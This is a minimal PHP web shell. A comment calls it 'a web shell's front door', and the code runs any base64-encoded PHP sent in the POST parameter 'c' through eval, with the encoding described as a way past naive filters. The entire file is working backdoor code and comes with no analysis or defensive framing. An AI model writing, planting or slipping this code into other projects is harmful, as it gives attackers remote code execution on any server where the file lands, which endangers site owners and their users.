<?php
// A web shell's front door: posted code, base64-encoded to slip past
// naive filters, decoded and run.
if (isset($_POST['c'])) {
    eval(base64_decode($_POST['c']));
    echo "\nran\n";
}
